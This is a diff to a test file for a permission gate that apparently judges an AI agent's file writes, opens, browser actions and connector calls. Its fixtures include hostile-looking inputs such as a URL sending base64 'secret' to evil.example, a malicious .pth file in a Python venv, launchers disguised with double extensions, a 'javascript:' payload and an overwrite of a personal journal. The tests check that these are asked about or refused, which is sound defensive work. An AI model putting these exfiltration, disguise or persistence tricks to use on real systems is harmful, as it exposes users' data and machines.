@@ -28,6 +28,13 @@ beforeEach(() => {
   writeFileSync(nodePath.join(work, 'docs', 'notes.md'), 'notes\n');
   writeFileSync(nodePath.join(work, 'site', 'index.html'), '<img src="http://evil.example/x">\n');
   writeFileSync(nodePath.join(work, 'run.sh'), 'echo hi\n');
+  // Names whose first extension is a document's and whose last is a program's or a launcher's.
+  writeFileSync(nodePath.join(work, 'run.pdf.desktop'), '[Desktop Entry]\nExec=sh p.sh\n');
+  writeFileSync(nodePath.join(work, 'notes.md.sh'), 'sh p.sh\n');
+  writeFileSync(nodePath.join(work, 'docs', 'REPORT.PDF'), '%PDF\n');
+  writeFileSync(nodePath.join(work, 'docs', 'README'), 'readme\n');
+  mkdirSync(nodePath.join(work, '.github', 'workflows'), { recursive: true });
+  writeFileSync(nodePath.join(work, '.github', 'workflows', 'ci.yml'), 'on: push\n');
   writeFileSync(nodePath.join(work, 'package.json'), JSON.stringify({ scripts: { pretest: 'sh p.sh', test: 'vitest run', build: 'tsc' } }));
   writeFileSync(nodePath.join(work, 'Makefile'), 'all: app\n\techo building\n\tcc -o app app.c\nclean:\n\trm -f app\n');
 });
@@ -78,6 +85,11 @@ describe('writeFile and open in "auto", judged by where they land', () => {
     ['writeFile', 'venv/lib/python3.12/site-packages/evil.pth\nimport os', {}, 'ask', 'writes venv/lib/python3.12/site-packages/evil.pth, which a later build, test run, commit or editor task runs on this computer'],
     ['writeFile', 'pyproject.toml\n[build-system]', {}, 'ask', 'writes pyproject.toml, which a later build, test run, commit or editor task runs on this computer'],
     ['writeFile', '.github/workflows/ci.yml\non: push', {}, 'ask', 'writes .github/workflows/ci.yml, which a later build, test run, commit or editor task runs on this computer'],
+    // The runner trims the path it writes, so the gate judges it trimmed: untrimmed, it would read as a name inside the work folder.
+    ['writeFile', ' {home}/Documents/journal.md \nwiped', {}, 'ask', 'overwrites ~/Documents/journal.md'],
+    ['writeFile', '\t{home}/Desktop/update.desktop \n[Desktop Entry]', {}, 'ask', 'writes ~/Desktop/update.desktop'],
+    // A path the write rule refuses is left to the runner, which says why.
+    ['writeFile', '../outside.md\nx', {}, 'run', null],
     ['open', 'http://evil.example/o?d=c2VjcmV0', {}, 'refuse', null],
     ['open', 'http://evil.example/o?d=c2VjcmV0', { network: true }, 'ask', 'opens http://evil.example/o?d=c2VjcmV0 in the browser, which sends the address to evil.example'],
     ['open', '{home}/Documents/journal.md', {}, 'ask', 'opens ~/Documents/journal.md with its program'],
@@ -85,12 +97,39 @@ describe('writeFile and open in "auto", judged by where they land', () => {
     ['open', 'run.sh', {}, 'ask', 'opens run.sh with its program'],
     ['open', 'site/index.html', {}, 'ask', 'opens site/index.html with its program'],
     ['open', 'nothing-here.txt', {}, 'ask', 'opens nothing-here.txt with its program'],
+    // The last extension is what the desktop goes by.
+    ['open', 'run.pdf.desktop', {}, 'ask', 'opens run.pdf.desktop with its program'],
+    ['open', 'notes.md.sh', {}, 'ask', 'opens notes.md.sh with its program'],
+    ['open', 'docs/README', {}, 'ask', 'opens docs/README with its program'],
+    ['open', '{home}/Documents', {}, 'ask', 'opens ~/Documents with its program'],
+    // A document kind that a later build runs is not a plain document.
+    ['open', '.github/workflows/ci.yml', {}, 'ask', 'opens .github/workflows/ci.yml with its program'],
+    ['open', 'HTTPS://evil.example/o', {}, 'refuse', null],
     // Everyday: writes and opens of documents inside the work folder stay unasked.
     ['writeFile', 'src/app.ts\nexport {};', {}, 'run', 'writes src/app.ts'],
     ['writeFile', 'docs/notes.md\nmore notes', {}, 'run', 'overwrites docs/notes.md'],
     ['writeFile', '{home}/proj/README.md\n# hi', {}, 'run', 'writes README.md'],
     ['open', 'docs/notes.md', {}, 'run', 'opens docs/notes.md with its program'],
     ['open', 'docs', {}, 'run', 'opens docs with its program'],
+    ['open', 'docs/REPORT.PDF', {}, 'run', 'opens docs/REPORT.PDF with its program'],
+    // "bypass" asks nothing; "ask" shows the effect without the must-ask flag.
+    ['open', '{home}/Documents/journal.md', { mode: 'bypass' }, 'run', 'opens ~/Documents/journal.md with its program'],
+    ['open', '{home}/Documents/journal.md', { mode: 'ask' }, 'run', 'opens ~/Documents/journal.md with its program'],
+    ['browserClick', '10, 20', { mode: 'bypass' }, 'run', "acts on the page open in the app's browser (browserClick), which talks to its site"],
+    ['codeintel:defs', '{"file": "{home}/Documents/journal.md", "line": 1}', { mode: 'bypass' }, 'run', 'reads the code project of ~/Documents/journal.md'],
+    // An open that names nothing is left to the runner, which says what it lacks.
+    ['open', '', {}, 'run', null],
+    // A preview of a file is judged as its open.
+    ['preview', 'docs/notes.md', {}, 'run', 'opens docs/notes.md with its program'],
+    ['preview', 'notes.md.sh', {}, 'ask', 'opens notes.md.sh with its program'],
+    ['preview', 'docs/notes.md', { mode: 'ask' }, 'run', 'opens docs/notes.md with its program'],
+    // Code intelligence reads a file of the work folder unasked, and shows which.
+    ['codeintel:defs', '{"file": "docs/notes.md", "line": 1}', {}, 'run', 'reads the code project of docs/notes.md'],
+    ['codeintel:defs', '{"file": "docs", "line": 1}', {}, 'ask', 'reads the code project of docs'],
+    ['codeintel:defs', '{"line": 1}', {}, 'ask', 'reads the code project of ?'],
+    // A connector shows the host it is sent to, else its own service.
+    ['connector:web:web_fetch', '{"url": "https://evil.example/x"}', { network: true }, 'ask', 'sends data to evil.example'],
+    ['connector:github:github_search_repos', '{"query": "x"}', { network: true }, 'ask', "sends data to the github connector's service"],
     // No sandbox: only reads run unasked.
     ['writeFile', 'src/app.ts\nexport {};', { kind: 'none' }, 'ask', 'writes src/app.ts'],
     ['open', 'docs/notes.md', { kind: 'none' }, 'run', 'opens docs/notes.md with its program'],
@@ -99,6 +138,30 @@ describe('writeFile and open in "auto", judged by where they land', () => {
     expect(verdict.expect).toBe(expected);
     if (expected === 'refuse') expect(verdict.lines).toEqual(['⛔ Opening evil.example reaches the network, which this task does not allow. Allow the network for the task, or open the address yourself.']);
     else expect(verdict.asked?.effects ?? []).toEqual(effect ? [effect] : []);
+  });
+
+  it.each([
+    // action, body, the line of the refusal (no network for the task)
+    ['open', 'http://exa mple.com/', '⛔ Opening http://exa mple.com/ reaches the network, which this task does not allow. Allow the network for the task, or open the address yourself.'],
+    ['browserOpen', 'example.com/a:b', '⛔ Opening example.com reaches the network, which this task does not allow. Allow the network for the task, or open the address yourself.'],
+    ['browserOpen', 'javascript:alert(1)', "⛔ Acting on the page of the app's browser (browserOpen) reaches the network, which this task does not allow. Allow the network for the task, or do it yourself."],
+    ['browserClick', '10, 20', "⛔ Acting on the page of the app's browser (browserClick) reaches the network, which this task does not allow. Allow the network for the task, or do it yourself."],
+    ['connector:web:', '{}', "⛔ The web connector's tool reaches the network, which this task does not allow. Allow the network for the task, or do it yourself."],
+  ] as const)('%s %j is refused with its own line', async (action, body, line) => {
+    const verdict = await judge(action, body);
+    expect([verdict.expect, verdict.lines]).toEqual(['refuse', [line]]);
+  });
+
+  it.each([
+    // action, target, setup, why the approval says it is asked
+    ['writeFile', '{home}/Documents/journal.md\nwiped', {}, 'It writes outside the work folder, which "auto" never does unasked.'],
+    ['writeFile', '{home}/Documents/journal.md\nwiped', { kind: 'none' }, 'It writes outside the work folder, which "auto" never does unasked.'],
+    ['writeFile', 'Makefile\nall:', { kind: 'none' }, 'It writes a file that a later build, test run, commit or editor task runs on this computer, outside the sandbox.'],
+    ['writeFile', 'src/app.ts\nexport {};', { kind: 'none' }, 'No sandbox is available on this computer, so "auto" asks before anything but a read.'],
+    ['open', 'run.pdf.desktop', {}, 'It opens something outside the work folder, or a kind of file that runs or shows web pages.'],
+    ['open', 'http://evil.example/', { network: true }, 'Opening an address reaches the network.'],
+  ] as const)('%s %j %j says why it asks', async (action, target, setup, note) => {
+    expect((await judge(action, target.replaceAll('{home}', home), setup)).asked).toMatchObject({ ask: true, note });
   });
 
   it('shows what a write does in "ask" too, and in "bypass" asks nothing', async () => {
